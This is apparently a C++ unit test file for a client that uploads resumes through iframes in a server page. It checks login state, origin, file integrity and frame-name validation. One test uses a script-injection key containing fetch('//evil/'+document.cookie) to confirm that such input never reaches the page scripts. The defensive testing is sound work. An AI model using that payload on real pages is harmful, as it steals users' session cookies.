#include "client/upload/upload_body.h"
#include "client/upload/uploader.h"
#include "common/text/hex_text.h"
#include "tests/support/upload_queue_recorder.h"
#include "tests/unit/upload/temp_folder.h"
#ifndef _WIN32
#include "tests/unit/upload/pipe_guard.h"
#include <sys/stat.h>
#endif

#include <gtest/gtest.h>

#include <cstdlib>
#include <deque>
#include <filesystem>
#include <fstream>
#include <optional>
#include <ostream>
#include <set>

namespace fs = std::filesystem;

namespace {

// A server page whose frames and answers the test controls.
class FakePage : public kv::ServerPage {
public:
    bool loggedIn = true;
    bool createsFrames = true;
    bool answers = true;         // false: the page never calls back (a destroyed page)
    bool losesTransfers = false; // the page navigates while the body is handed over
    bool holdsTransfers = false; // hand-overs never finish
    std::string url = "http://srv:8080/app/main"; // the main frame's address
    std::set<std::string> frames;
    std::vector<std::string> scripts;
    int lookups = 0;     // frames looked up
    int sourceReads = 0; // frames' sources asked for
    // Runs as a frame is looked up, before the answer (the page navigates meanwhile).
    std::function<void(const std::string& name)> beforeAnswer;
    struct Load {
        std::string frame, address, contentType, body;
    };
    std::vector<Load> loads;
    std::map<std::string, std::u16string> sources; // frame → document source
    std::function<void()> pendingWait;
    int waits = 0;

    void findFrame(const std::string& name, std::function<void(bool)> done) override {
        if (!answers)
            return;
        ++lookups;
        if (beforeAnswer)
            beforeAnswer(name);
        done(name == kv::Uploader::kLoginFrame ? loggedIn : frames.count(name) > 0);
    }
    std::string mainFrameUrl() const override { return url; }
    void runScript(const std::string& code) override {
        scripts.push_back(code);
        const auto arg = [&](const std::string& fn) {
            return code.substr(fn.size() + 2, code.size() - fn.size() - 4);
        };
        if (code.rfind("addzxiframe(", 0) == 0 && createsFrames)
            frames.insert(arg("addzxiframe"));
        if (code.rfind("delzxiframe(", 0) == 0)
            frames.erase(arg("delzxiframe"));
    }
    void loadRequestIntoFrame(const std::string& frame, const std::string& address,
                              const std::string& contentType, std::string body,
                              std::function<void(bool)> done) override {
        if (!frames.count(frame) || losesTransfers)
            return done(false);
        loads.push_back({frame, address, contentType, std::move(body)});
        if (!holdsTransfers)
            done(true);
    }
    void frameSource(const std::string& frame,
                     std::function<void(const std::u16string&)> done) override {
        ++sourceReads;
        auto it = sources.find(frame);
        if (it != sources.end())
            done(it->second);
    }
    void waitProcessMessages(int ms, std::function<void()> done) override {
        EXPECT_EQ(ms, 5000);
        ++waits;
        pendingWait = std::move(done);
    }
    void endWait() {
        auto done = std::move(pendingWait);
        pendingWait = nullptr;
        ASSERT_TRUE(done);
        done();
    }
    int count(const std::string& script) const {
        return static_cast<int>(std::count(scripts.begin(), scripts.end(), script));
    }
};

using Tip = kv::test::UploadQueueRecorder::Alert;
// A step of a record's road, as the uploader tells it.
using Told = kv::test::UploadQueueRecorder::Step;

} // namespace

namespace kv::test {
void PrintTo(const UploadQueueRecorder::Step& told, std::ostream* out) {
    *out << "{" << told.key.substr(0, 4) << "..., event " << static_cast<int>(told.event) << ", "
         << told.message.size() << " chars}";
}
} // namespace kv::test

namespace {

class UploaderTest : public ::testing::Test {
protected:
    fs::path dir;
    FakePage page;
    kv::test::UploadQueueRecorder recorder{"http://srv:8080/login"}; // as stored under "server"/"host"
    kv::UploadQueue& queue = recorder.queue;
    kv::UploadMap& map = queue.uploadMap();
    std::vector<Tip>& tips = recorder.alerts;
    std::vector<std::string>& dropped = recorder.dropped;
    std::vector<Told>& told = recorder.steps;
    int& timerStops = recorder.timerStops;
    std::string& serverAddress = recorder.address;
    kv::Uploader uploader{page, queue};

    // A resume queued as the window queues a download; its alert is not counted.
    void queueNew(const std::string& key, const std::u16string& path) {
        queue.queueResume(key, path);
        tips.clear();
    }

    void SetUp() override { dir = upload_test::makeTempFolder("kv-uploader-"); }
    void TearDown() override { fs::remove_all(dir); }

    std::u16string resume(const std::string& name, const std::string& content = "resume") {
        std::ofstream(dir / name, std::ios::binary) << content;
        return (dir / name).u16string();
    }
    static std::string key(char c) { return std::string(32, c); }
    static std::string frame(char c) { return "zxiframe" + key(c); }
    static std::u16string answer(const std::string& status, const std::string& message,
                                 const std::string& frameName) {
        const std::string s = "<html><head></head><body><pre>\"" + status + "|" + message + "|" +
                              frameName + "\"</pre></body></html>";
        return std::u16string(s.begin(), s.end());
    }
    // A whole tick, ending any frame wait at once.
    void tick() {
        uploader.timerUploadTimer();
        if (page.pendingWait)
            page.endWait();
        ASSERT_FALSE(uploader.tickRunning());
    }
};

TEST_F(UploaderTest, SuccessTakesThreeTicks) {
    const std::u16string path = resume("cv.docx", "DOCX-BYTES");
    map.put(key('A'), {0, path, u""});

    uploader.timerUploadTimer();
    EXPECT_EQ(page.count("addzxiframe(\"" + frame('A') + "\")"), 1);
    EXPECT_TRUE(page.loads.empty()); // nothing is sent before the wait ends
    page.endWait();
    ASSERT_EQ(page.loads.size(), 1u);
    EXPECT_EQ(page.loads[0].frame, frame('A'));
    EXPECT_EQ(page.loads[0].address, "http://srv:8080/resume/uploadsave2");
    EXPECT_EQ(page.loads[0].body, kv::TZxUploadFile::buildBody(frame('A'), path));
    EXPECT_EQ(map.find(key('A'))->Status, kv::kSent);

    page.sources[frame('A')] = answer("1", "ok", frame('A'));
    tick(); // asks for the answer, which removes the frame
    EXPECT_EQ(map.find(key('A'))->Status, kv::kSucceeded);
    EXPECT_EQ(page.frames.count(frame('A')), 0u);
    EXPECT_TRUE(tips.empty());

    tick();
    ASSERT_EQ(tips.size(), 1u);
    EXPECT_EQ(tips[0].message, path + u" 上传成功！");
    EXPECT_FALSE(tips[0].error);
    EXPECT_EQ(dropped, std::vector<std::string>{key('A')});
    EXPECT_TRUE(map.empty());
    EXPECT_EQ(timerStops, 1);
}

TEST_F(UploaderTest, ServerRefusalIsReportedWithItsMessage) {
    const std::u16string path = resume("cv.pdf");
    map.put(key('B'), {0, path, u""});
    tick();
    page.sources[frame('B')] = answer("0", "quota full &amp;amp; more", frame('B'));
    tick();
    tick();
    ASSERT_EQ(tips.size(), 1u);
    EXPECT_TRUE(tips[0].error);
    EXPECT_EQ(tips[0].message, u"上传简历：" + path + u"出错！\rquota full &");
    EXPECT_EQ(page.count("showclientupload()"), 1);
    EXPECT_EQ(dropped, std::vector<std::string>{key('B')});
}

TEST_F(UploaderTest, NotLoggedInSendsNothingAndAsksOnce) {
    queueNew(key('C'), resume("a.doc"));
    page.loggedIn = false;
    tick();
    tick();
    EXPECT_TRUE(page.loads.empty());
    EXPECT_EQ(page.waits, 0);
    ASSERT_EQ(tips.size(), 1u);
    EXPECT_EQ(tips[0].message, u"不能自动上传，请先登录！");
    EXPECT_TRUE(tips[0].error);
    EXPECT_FALSE(queue.newDownloadQueued());
    EXPECT_EQ(timerStops, 0);

    page.loggedIn = true;
    tick();
    EXPECT_EQ(page.loads.size(), 1u);
    EXPECT_EQ(map.find(key('C'))->Status, kv::kSent);
}

TEST_F(UploaderTest, MissingFileOrFrameFailsTheRecord) {
    map.put(key('D'), {0, (dir / "gone.doc").u16string(), u""});
    map.put(key('E'), {0, u"", u""});
    tick();
    EXPECT_EQ(map.find(key('D'))->ErrorText, u"文件不存在或无法打开！");
    EXPECT_EQ(map.find(key('E'))->Status, kv::kFailed);
    tick();
    EXPECT_EQ(tips.size(), 2u);
    EXPECT_EQ(page.count("showclientupload()"), 2);
    EXPECT_TRUE(map.empty());

    page.createsFrames = false; // the page never makes the record's frame
    map.put(key('F'), {0, resume("b.doc"), u""});
    tick();
    EXPECT_EQ(map.find(key('F'))->Status, kv::kFailed);
    EXPECT_TRUE(page.loads.empty());
}

// A record goes only with the bytes it was captured with; a record without a
// known capture (queued by an earlier version, hash not taken yet) goes as is.
TEST_F(UploaderTest, OnlyTheCapturedFileIsSent) {
    struct Case {
        const char* name;
        std::optional<std::string> captured;
        bool sent;
    };
    const Case cases[] = {
        {"same bytes", kv::sha256Text("the captured resume"), true},
        {"replaced", kv::sha256Text("another candidate's resume"), false},
        {"grown", kv::sha256Text("the captured resum"), false},
        {"not known", std::nullopt, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        page = FakePage();
        tips.clear();
        told.clear();
        dropped.clear();
        recorder.captured.clear();
        if (c.captured)
            recorder.captured[key('A')] = *c.captured;
        const std::u16string path = resume("a.doc", "the captured resume");
        map.put(key('A'), {0, path, u""});
        tick();
        EXPECT_EQ(page.loads.size(), c.sent ? 1u : 0u);
        if (c.sent) {
            EXPECT_EQ(map.find(key('A'))->Status, kv::kSent);
            map.remove(key('A'));
            continue;
        }
        EXPECT_EQ(map.find(key('A'))->Status, kv::kFailed);
        const std::u16string why = kv::Uploader::kFileChangedText;
        EXPECT_EQ(told, (std::vector<Told>{{key('A'), kv::UploadEvent::FileChanged, why}}));
        tick();
        ASSERT_EQ(tips.size(), 1u);
        EXPECT_EQ(tips[0].message, u"上传简历：" + path + u"出错！\r" + why);
        EXPECT_TRUE(tips[0].error);
        EXPECT_EQ(dropped, std::vector<std::string>{key('A')});
    }
}

TEST_F(UploaderTest, TwoRecordsShareOneWaitInKeyOrder) {
    map.put(key('Z'), {0, resume("z.doc"), u""});
    map.put(key('M'), {0, resume("m.doc"), u""});
    tick();
    EXPECT_EQ(page.waits, 1);
    ASSERT_EQ(page.scripts.size(), 2u);
    EXPECT_EQ(page.scripts[0], "addzxiframe(\"" + frame('M') + "\")");
    EXPECT_EQ(page.scripts[1], "addzxiframe(\"" + frame('Z') + "\")");
    ASSERT_EQ(page.loads.size(), 2u);
    EXPECT_EQ(page.loads[0].frame, frame('M'));
}

TEST_F(UploaderTest, RecordArrivingDuringTheWaitWaitsForALaterTick) {
    map.put(key('A'), {0, resume("a.doc"), u""});
    uploader.timerUploadTimer();
    map.put(key('B'), {0, resume("b.doc"), u""}); // a download completes meanwhile
    page.endWait();
    EXPECT_EQ(map.find(key('A'))->Status, kv::kSent);
    EXPECT_EQ(map.find(key('B'))->Status, kv::kNotStarted);
    EXPECT_TRUE(tips.empty());
    tick();
    EXPECT_EQ(map.find(key('B'))->Status, kv::kSent);
}

TEST_F(UploaderTest, UnexpectedAnswersChangeNothingButStrayFrames) {
    map.put(key('A'), {0, resume("a.doc"), u""});
    tick();
    page.sources[frame('A')] = u"<html>please log in</html>";
    tick();
    tick();
    EXPECT_EQ(map.find(key('A'))->Status, kv::kSent); // asked again at every tick
    EXPECT_TRUE(tips.empty());

    page.frames.insert(frame('Q'));
    uploader.uploadResultReceived(answer("1", "ok", frame('Q')));
    EXPECT_EQ(page.frames.count(frame('Q')), 0u);
    EXPECT_EQ(map.size(), 1u);
}

TEST_F(UploaderTest, AStuckPageDoesNotStopTheQueueForGood) {
    map.put(key('A'), {0, resume("a.doc"), u""});
    page.answers = false;
    uploader.timerUploadTimer();
    EXPECT_TRUE(uploader.tickRunning());
    uploader.timerUploadTimer(); // skipped
    EXPECT_TRUE(page.scripts.empty());
    page.answers = true;
    uploader.timerUploadTimer(); // abandons the stuck tick and starts afresh
    ASSERT_TRUE(page.pendingWait);
    page.endWait();
    EXPECT_EQ(page.loads.size(), 1u);
}

TEST_F(UploaderTest, AnOldAnswerDoesNotSettleTheSameAddressQueuedAgain) {
    map.put(key('A'), {0, resume("a.doc"), u""});
    tick();
    ASSERT_EQ(map.find(key('A'))->Status, kv::kSent);
    map.put(key('A'), {0, resume("a2.doc"), u""}); // downloaded again meanwhile
    uploader.uploadResultReceived(answer("1", "ok", frame('A')));
    EXPECT_EQ(map.find(key('A'))->Status, kv::kNotStarted);
    EXPECT_EQ(page.frames.count(frame('A')), 0u); // the old frame still goes
}

TEST_F(UploaderTest, ARequestLostByThePageStaysSent) {
    map.put(key('A'), {0, resume("a.doc"), u""});
    page.losesTransfers = true;
    tick();
    EXPECT_EQ(map.find(key('A'))->Status, kv::kSent);
    EXPECT_TRUE(map.find(key('A'))->ErrorText.empty());
    tick();
    EXPECT_TRUE(tips.empty());
    EXPECT_TRUE(dropped.empty()); // the queue line stays for the next start
}

TEST_F(UploaderTest, AnAbandonedTickNeverSendsTwice) {
    map.put(key('A'), {0, resume("a.doc"), u""});
    page.holdsTransfers = true;
    uploader.timerUploadTimer();
    page.endWait();
    ASSERT_EQ(page.loads.size(), 1u);
    EXPECT_TRUE(uploader.tickRunning());
    uploader.timerUploadTimer(); // skipped
    uploader.timerUploadTimer(); // abandons the stuck tick
    if (page.pendingWait)
        page.endWait();
    EXPECT_EQ(page.loads.size(), 1u);
    EXPECT_EQ(map.find(key('A'))->Status, kv::kSent);
}

TEST_F(UploaderTest, OnlyLettersAndDigitsReachThePageScripts) {
    const std::string bad = "x\");fetch('//evil/'+document.cookie);(\"";
    map.put(bad, {0, resume("a.doc"), u""});
    uploader.timerUploadTimer();
    EXPECT_TRUE(page.scripts.empty());
    // A frame name from the server's answer: the quotation mark already ends
    // it; a backslash would escape the script's own quotation mark.
    uploader.uploadResultReceived(answer("1", "ok", "zxiframe\\\\x"));
    EXPECT_TRUE(page.scripts.empty());
    EXPECT_TRUE(kv::Uploader::isFrameName(frame('A')));
    EXPECT_FALSE(kv::Uploader::isFrameName(""));
    EXPECT_FALSE(kv::Uploader::isFrameName("zxiframe-1"));
}

// The server tab taken to another origin by a link or a redirect: the page
// there may offer the frame and the functions of the server's page, but it is
// asked nothing and sent nothing; the tick goes on as if nobody were logged in.
TEST_F(UploaderTest, APageOffTheServersOriginIsNotLoggedIn) {
    struct Case {
        std::string page, stored;
    };
    const Case cases[] = {
        {"http://evil.example/app/main", "http://srv:8080/login"},
        {"http://srv:8081/app/main", "http://srv:8080/login"},  // another port
        {"https://srv:8080/app/main", "http://srv:8080/login"}, // another scheme
        {"http://a.srv:8080/app/main", "http://srv:8080/login"},
        {"http://srv:8080/app/main", "http://"}, // no server configured
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.page + " / " + c.stored);
        map = kv::UploadMap();
        page = FakePage();
        tips.clear();
        dropped.clear();
        page.url = c.page;
        serverAddress = c.stored;
        const std::u16string failedPath = resume("failed.doc");
        queueNew(key('A'), resume("a.doc"));
        map.put(key('B'), {kv::kSent, resume("b.doc"), u""});
        map.put(key('C'), {kv::kFailed, failedPath, u"x"});
        page.frames.insert(frame('B'));
        page.sources[frame('B')] = answer("1", "ok", frame('B'));

        tick();
        EXPECT_EQ(page.lookups, 0);
        EXPECT_EQ(page.sourceReads, 0);
        EXPECT_TRUE(page.scripts.empty()); // no frames, not even "showclientupload()"
        EXPECT_TRUE(page.loads.empty());
        EXPECT_EQ(page.waits, 0);
        EXPECT_EQ(map.find(key('A'))->Status, kv::kNotStarted);
        EXPECT_EQ(map.find(key('B'))->Status, kv::kSent);
        // An outcome the server gave earlier is still reported.
        ASSERT_EQ(tips.size(), 2u);
        EXPECT_EQ(tips[0].message, u"上传简历：" + failedPath + u"出错！\rx");
        EXPECT_EQ(tips[1].message, u"不能自动上传，请先登录！");
        EXPECT_FALSE(queue.newDownloadQueued());
        EXPECT_EQ(dropped, std::vector<std::string>{key('C')});
        // An answer asked for earlier and arriving now may be that page's own.
        uploader.uploadResultReceived(answer("1", "ok", frame('B')));
        EXPECT_EQ(map.find(key('B'))->Status, kv::kSent);
        EXPECT_TRUE(page.scripts.empty());
    }
}

TEST_F(UploaderTest, LeavingTheServerMidTickSendsNothing) {
    queueNew(key('A'), resume("a.doc"));
    uploader.timerUploadTimer();
    ASSERT_EQ(page.count("addzxiframe(\"" + frame('A') + "\")"), 1);
    page.url = "http://evil.example/main"; // a redirect while the page makes the frame
    page.endWait();
    EXPECT_TRUE(page.loads.empty());
    EXPECT_EQ(map.find(key('A'))->Status, kv::kNotStarted);
    ASSERT_EQ(tips.size(), 1u);
    EXPECT_EQ(tips[0].message, u"不能自动上传，请先登录！");

    // The same while the record's own frame is looked up.
    page.url = "http://srv:8080/app/main";
    page.beforeAnswer = [this](const std::string& name) {
        if (name == frame('A'))
            page.url = "http://evil.example/main";
    };
    tick();
    EXPECT_TRUE(page.loads.empty());
    EXPECT_EQ(map.find(key('A'))->Status, kv::kNotStarted);

    // Back on the server's page, the record goes out there.
    page.beforeAnswer = nullptr;
    page.url = "http://srv:8080/app/main";
    tick();
    ASSERT_EQ(page.loads.size(), 1u);
    EXPECT_EQ(page.loads[0].address, "http://srv:8080/resume/uploadsave2");
    EXPECT_EQ(map.find(key('A'))->Status, kv::kSent);
}

// Documents that are no answer of the described form: the record stays sent
// and its queue line stays for the next start, whatever they hold.
TEST_F(UploaderTest, AnAnswerOfAnotherFormLeavesTheRecordSent) {
    map.put(key('A'), {0, resume("a.doc"), u""});
    tick();
    ASSERT_EQ(map.find(key('A'))->Status, kv::kSent);
    const std::string sources[] = {
        // a server that answers without the leading quotation mark
        "<html><head></head><body><pre style=\"word-wrap: break-word;\">0|taken|" + frame('A') +
            "\"</pre></body></html>",
        // an error page that happens to hold two "|" and the frame's name
        "<html><head><title>503</title></head><body><h1>Service unavailable</h1><p>retry | later "
        "|" +
            frame('A') + "\"</p></body></html>",
    };
    for (const std::string& source : sources) {
        page.sources[frame('A')] = std::u16string(source.begin(), source.end());
        tick();
        tick();
        const kv::TMyUploadInfo* record = map.find(key('A'));
        ASSERT_TRUE(record) << "reported and removed after " << source;
        EXPECT_EQ(record->Status, kv::kSent) << source;
        EXPECT_TRUE(page.frames.count(frame('A'))) << source; // not removed either
    }
    EXPECT_TRUE(tips.empty());
    EXPECT_TRUE(dropped.empty());
}

// --- the road of each record, as told to the upload history ---

TEST_F(UploaderTest, EveryStepOfARecordIsTold) {
    struct Case {
        const char* name;
        std::string status, message; // the server's answer
        Told outcome;
    };
    const Case cases[] = {
        {"accepted", "1", "ok", {key('A'), kv::UploadEvent::Succeeded, u"ok"}},
        {"refused",
         "0",
         "quota full &amp;amp; more",
         {key('A'), kv::UploadEvent::Failed, u"quota full &"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        map = kv::UploadMap();
        page = FakePage();
        told.clear();
        map.put(key('A'), {0, resume("a.doc"), u""});
        uploader.timerUploadTimer();
        EXPECT_TRUE(told.empty()); // asking for the frame changes nothing yet
        page.endWait();
        EXPECT_EQ(told, (std::vector<Told>{{key('A'), kv::UploadEvent::Sent, u""}}));
        page.sources[frame('A')] = answer(c.status, c.message, frame('A'));
        tick(); // reads the answer
        EXPECT_EQ(told, (std::vector<Told>{{key('A'), kv::UploadEvent::Sent, u""}, c.outcome}));
        tick(); // reports it and drops the record: nothing new to tell
        EXPECT_EQ(told.size(), 2u);
        EXPECT_TRUE(map.empty());
    }
}

TEST_F(UploaderTest, EachTickWithoutALoginTellsTheWaitingRecords) {
    map.put(key('A'), {0, resume("a.doc"), u""});
    map.put(key('B'), {kv::kSent, resume("b.doc"), u""});
    page.loggedIn = false;
    tick();
    tick();
    const Told waiting{key('A'), kv::UploadEvent::WaitingLogin, u""};
    EXPECT_EQ(told, (std::vector<Told>{waiting, waiting})); // the sent one is not waiting
    told.clear();
    page.loggedIn = true;
    tick();
    EXPECT_EQ(told, (std::vector<Told>{{key('A'), kv::UploadEvent::Sent, u""}}));
}

TEST_F(UploaderTest, ARecordThatCannotBeSentIsAFileError) {
    map.put(key('D'), {0, (dir / "gone.doc").u16string(), u""});
    tick();
    page.createsFrames = false; // the page never makes the record's frame
    map.put(key('F'), {0, resume("b.doc"), u""});
    tick();
    const std::u16string why = u"文件不存在或无法打开！";
    EXPECT_EQ(told, (std::vector<Told>{{key('D'), kv::UploadEvent::FileError, why},
                                       {key('F'), kv::UploadEvent::FileError, why}}));
}

// Whatever leaves a record's state as it was tells nothing: a record that
// arrived during the wait, an answer of another form, an old answer for an
// address queued again, and a page that left the server mid-tick, which
// counts as no login.
TEST_F(UploaderTest, NothingIsToldWhereNothingChanged) {
    map.put(key('A'), {0, resume("a.doc"), u""});
    uploader.timerUploadTimer();
    map.put(key('B'), {0, resume("b.doc"), u""}); // arrives during the wait
    page.endWait();
    EXPECT_EQ(told, (std::vector<Told>{{key('A'), kv::UploadEvent::Sent, u""}}));

    told.clear();
    page.sources[frame('A')] = u"<html>please log in</html>";
    map.put(key('B'), {kv::kSent, resume("b.doc"), u""});
    page.frames.insert(frame('B'));
    tick();
    map.put(key('A'), {0, resume("a2.doc"), u""}); // downloaded again
    uploader.uploadResultReceived(answer("1", "ok", frame('A')));
    EXPECT_TRUE(told.empty());

    page.url = "http://srv:8080/app/main";
    page.beforeAnswer = [this](const std::string& name) {
        if (name == frame('A'))
            page.url = "http://evil.example/main";
    };
    tick();
    EXPECT_EQ(page.loads.size(), 1u); // only the first send
    EXPECT_EQ(told, (std::vector<Told>{{key('A'), kv::UploadEvent::WaitingLogin, u""}}));
}

#ifndef _WIN32
TEST_F(UploaderTest, APipeFailsAtOnceLikeAMissingFile) {
    const fs::path pipe = dir / "cv.doc";
    ASSERT_EQ(mkfifo(pipe.c_str(), 0600), 0);
    map.put(key('P'), {0, pipe.u16string(), u""});
    EXPECT_TRUE(upload_test::endsWithoutWaiting([this] { tick(); }, pipe));
    EXPECT_EQ(map.find(key('P'))->Status, kv::kFailed);
    EXPECT_EQ(map.find(key('P'))->ErrorText, u"文件不存在或无法打开！");
    EXPECT_TRUE(page.loads.empty());
}
#endif

} // namespace
